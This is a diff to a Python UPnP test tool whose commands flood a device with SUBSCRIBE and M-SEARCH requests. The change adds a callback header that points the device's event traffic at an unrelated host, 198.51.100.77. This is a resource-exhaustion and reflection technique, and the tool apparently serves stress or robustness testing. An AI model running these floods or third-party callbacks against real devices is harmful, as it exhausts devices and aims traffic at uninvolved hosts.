@@ -19,7 +19,7 @@ usage: upnp_crowd_peer.py COMMAND ARGS
         one SUBSCRIBE to the transport's events with that CALLBACK header;
         prints the status, SID and TIMEOUT of the answer
   flood-subscribe HOST PORT LISTEN_IP COUNT
-        COUNT SUBSCRIBEs with "Second-infinite" and a callback of 4 KiB,
+        COUNT SUBSCRIBEs with "Second-infinite" and callbacks of 4 KiB,
         each on a connection of its own; prints the statuses and counts
   flood-search HOST COUNT MX
         COUNT M-SEARCH ssdp:all datagrams with that MX to HOST:1900, as
@@ -139,7 +139,8 @@ def subscribe(host, port, callback, timeout="Second-300"):
 
 def flood_subscribe(host, port, listen_ip, count):
     counts = {}
-    cb = "<http://%s:9/%s>" % (listen_ip, "x" * 4096)
+    # The subscriber's own callback first, then 4 KiB of another.
+    cb = "<http://%s:9/ev><http://198.51.100.77:9/%s>" % (listen_ip, "x" * 4096)
     for _ in range(int(count)):
         status = request(host, port, subscribe_head(host, port, cb, "Second-infinite"))[0]
         counts[str(status)] = counts.get(str(status), 0) + 1
